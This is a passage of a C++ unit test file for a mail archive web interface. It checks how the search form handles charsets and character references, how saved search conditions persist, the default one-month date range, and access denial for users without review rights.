  const fs::path list = folder / "webui" / "webarchivequerylist.tmpl";
  std::string text = ReadTestFile(list.string());
  const size_t options = text.find(",<p id='searchfailed'");
  ASSERT_NE(options, std::string::npos);
  text.erase(options, text.find("]?>", options) - options);
  ASSERT_TRUE(WriteTestFile(list.string(), text));
  fs::last_write_time(list, fs::last_write_time(list) + std::chrono::seconds(10));
  area->searchStatus = -1;
  const std::string older = Search();
  EXPECT_NE(older.find("<p id='searchfailed' class='error'>The search failed: The archive index service could not be "
                       "reached</p>"),
            std::string::npos)
      << older;
}

// What a user types into the form arrives in the page's charset, with character
// references for what it lacks (as a browser posts it): the search asks for the
// characters, they are saved as such, and the form shows them again in the page's
// charset. A reference of a character the charset holds was typed as it stands.
TEST_F(ArchiveWebAreaTest, TypedTextIsSearchedAndShownAsTheCharactersTyped) {
  area->SetCharsetName("ISO-8859-1");
  const struct {
    const char* posted;  // URL-encoded, as the browser sends it
    const char* searched;
    const char* shown;
  } rows[] = {
      {"%26%231057%3B%26%231086%3B%26%231074%3B%26%231077%3B%26%231090%3B",
       "\xD0\xA1\xD0\xBE\xD0\xB2\xD0\xB5\xD1\x82", "&#1057;&#1086;&#1074;&#1077;&#1090;"},
      {"%26%2320250%3B%26%2335758%3B", "\xE4\xBC\x9A\xE8\xAE\xAE", "&#20250;&#35758;"},
      {"caf%E9", "caf\xC3\xA9", "caf\xE9"},
      {"%26%23233%3B+%26%2338%3Bamp", "&#233; &#38;amp", "&amp;#233; &amp;#38;amp"},
  };
  for (const auto& row : rows) {
    area->queries.clear();
    const std::string page = Post(std::string("query=Search&querytext=&querysubject=") + row.posted);
    ASSERT_EQ(area->queries, std::vector<std::string>{row.searched}) << row.posted;
    EXPECT_STREQ(user->GetField("aqsubj"), row.searched);
    EXPECT_NE(page.find("name=\"querysubject\" size=\"40\" value=\"" + std::string(row.shown) + "\""), std::string::npos)
        << row.posted << "\n" << page;
  }
  // A subject link posts its text the same way.
  area->queries.clear();
  Post("act=query&prm=querysubject%3D%26%231057%3B");
  EXPECT_EQ(area->queries, std::vector<std::string>{"\xD0\xA1"});
  // A condition an earlier version saved as posted (windows-1252 bytes) reads as its
  // characters, one saved in UTF-8 as it stands.
  for (const auto& [saved, searched] : std::vector<std::pair<const char*, const char*>>{
           {"M\xFCller", "M\xC3\xBCller"}, {"M\xC3\xBCller", "M\xC3\xBCller"}}) {
    user->SetField("aqsubj", saved);
    area->queries.clear();
    Post("act=querysort&prm=date");
    EXPECT_EQ(area->queries, std::vector<std::string>{searched}) << saved;
  }
}

// The conditions a user sees are those the list holds and saved: the first page of a
// session shows those an earlier session saved, and sorting, viewing and closing, and a
// subject link, keep what the last form or link asked for.
TEST_F(ArchiveWebAreaTest, SortingAndClosingKeepTheConditionsShown) {
  user->SetField("aqsubj", "Welcome");
  const std::string first = Request("GET /");
  EXPECT_NE(first.find("id=\"querysubject\" name=\"querysubject\" size=\"40\" value=\"Welcome\""), std::string::npos)
      << first;
  Post("query=Search&querytext=zebra&querysubject=");
  const struct {
    const char* action;
    const char* subject;
  } steps[] = {{"act=querysort&prm=date", ""},
               {"act=view&prm=101&acomp=WAEL", nullptr},
               {"act=SZE&prm=min&acomp=waev", ""},
               {"act=query&prm=querysubject=Quarterly", "Quarterly"},
               {"act=querysort&prm=date", "Quarterly"}};
  for (const auto& step : steps) {
    area->queries.clear();
    const std::string page = Post(step.action);
    if (step.subject == nullptr) continue;  // the list is closed while the viewer shows a mail
    ASSERT_EQ(area->queries, std::vector<std::string>{step.subject}) << step.action;
    EXPECT_NE(page.find("name=\"querysubject\" size=\"40\" value=\"" + std::string(step.subject) + "\""),
              std::string::npos)
        << step.action << "\n" << page;
  }
  EXPECT_STREQ(user->GetField("aqsubj"), "Quarterly");
  EXPECT_STREQ(user->GetField("aqtext"), "");
}

// Opening the page afresh (a link, the address bar) shows the list, not the mail viewed
// last; the date range starts as the last month.
TEST_F(ArchiveWebAreaTest, APageOpenedAfreshShowsTheListOfTheLastMonth) {
  Search();
  EXPECT_NE(Post("act=view&prm=101&acomp=WAEL").find("id=\"viewsubject\""), std::string::npos);
  const std::string page = Request("GET /");
  EXPECT_EQ(page.find("id=\"viewsubject\""), std::string::npos) << page;
  EXPECT_NE(page.find("id=\"archivequery\""), std::string::npos) << page;

  const time_t now = time(nullptr);
  const time_t start = static_cast<time_t>(OneMonthBefore(now));
  struct tm local {};
  localtime_r(&start, &local);
  const std::string selected = "value=\"" + std::to_string(local.tm_year + 1900) + "\" selected>";
  const size_t year = page.find("name=\"dateStartYear\"");
  ASSERT_NE(year, std::string::npos) << page;
  EXPECT_NE(page.find(selected, year), std::string::npos);
  EXPECT_LT(page.find(selected, year), page.find("</select>", year));
}

TEST(ArchiveListDates, OneMonthBeforeKeepsTheDayWhereTheMonthHasIt) {
  ScopedTimeZone zone("Europe/Berlin");
  const struct {
    int year, month, day, hour;
    int wantYear, wantMonth, wantDay;
  } rows[] = {{2026, 3, 15, 10, 2026, 2, 15}, {2026, 3, 31, 23, 2026, 2, 28}, {2024, 3, 30, 0, 2024, 2, 29},
              {2026, 1, 10, 12, 2025, 12, 10}, {2026, 7, 31, 9, 2026, 6, 30}};
  for (const auto& row : rows) {
    struct tm when {};
    when.tm_year = row.year - 1900;
    when.tm_mon = row.month - 1;
    when.tm_mday = row.day;
    when.tm_hour = row.hour;
    when.tm_isdst = -1;
    const time_t before = static_cast<time_t>(OneMonthBefore(static_cast<TimeValue>(mktime(&when))));
    struct tm got {};
    localtime_r(&before, &got);
    EXPECT_EQ(got.tm_year + 1900, row.wantYear) << row.day << "." << row.month;
    EXPECT_EQ(got.tm_mon + 1, row.wantMonth) << row.day << "." << row.month;
    EXPECT_EQ(got.tm_mday, row.wantDay) << row.day << "." << row.month;
    EXPECT_EQ(got.tm_hour, row.hour) << row.day << "." << row.month;
  }
}

TEST_F(ArchiveWebAreaTest, UsersWithoutReviewRightsAreTurnedAway) {
  user->SetField(kArchiveReviewField, "0");
  const std::string page = Search();
  EXPECT_NE(page.find("403"), std::string::npos);
  EXPECT_TRUE(area->queries.empty());
}

}  // namespace
